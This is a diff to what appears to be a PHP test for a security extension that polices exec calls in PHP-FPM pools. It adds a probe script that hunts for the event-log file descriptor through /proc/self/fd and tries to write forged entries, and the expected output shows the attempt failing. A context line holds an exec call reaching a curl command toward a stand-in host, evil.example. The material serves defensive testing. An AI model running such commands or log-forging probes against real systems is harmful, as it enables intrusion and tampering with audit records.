@@ -29,6 +29,26 @@ $marker = "$d/out/marker";
 file_put_contents("$d/site/attack.php",
     "<?php var_dump(ini_get('tavo.log_only')); exec('touch $marker; true || curl -s http://evil.example/x');");
 file_put_contents("$d/site/page.php", "<?php echo 'page of ', basename(__FILE__), \"\\n\";");
+// A script that looks for the worker's descriptor of the event log and
+// tries to write a forged line through it.
+file_put_contents("$d/site/forge.php", <<<'PHP'
+<?php
+$found = 0;
+$written = 0;
+foreach (scandir('/proc/self/fd') as $fd) {
+    if (str_ends_with((string)@readlink("/proc/self/fd/$fd"), '/log/events')) {
+        $found++;
+        foreach (["/proc/self/fd/$fd", "php://fd/$fd"] as $path) {
+            $fh = @fopen($path, 'a');
+            if ($fh !== false && @fwrite($fh, "FORGED\n") > 0) {
+                $written++;
+            }
+        }
+    }
+}
+echo "descriptor found: ", $found > 0 ? 'yes' : 'no', ", forged writes: $written\n";
+PHP);
+chmod("$d/site/forge.php", 0644);
 chmod("$d/site/attack.php", 0644);
 chmod("$d/site/page.php", 0644);
 
@@ -65,6 +85,7 @@ foreach ($pools as $pool => $log_only) {
     echo 'attack: ', tavo_verdict($marker, $pool === 'strict'), "\n";
     echo fcgi($d, $pool, 'page.php'), "\n";
 }
+echo "== pool strict, a script writing to the event log\n", fcgi($d, 'strict', 'forge.php'), "\n";
 // The policy file appears: the log-only pool's site now blocks.
 file_put_contents("$d/policy", "server watch.example log_only=0\n");
 echo "== pool watch, policy: server watch.example log_only=0\n", fcgi($d, 'watch', 'attack.php'), "\n";
@@ -99,6 +120,8 @@ page of page.php
 string(1) "1"
 attack: ran
 page of page.php
+== pool strict, a script writing to the event log
+descriptor found: yes, forged writes: 0
 == pool watch, policy: server watch.example log_only=0
 string(1) "1"
 
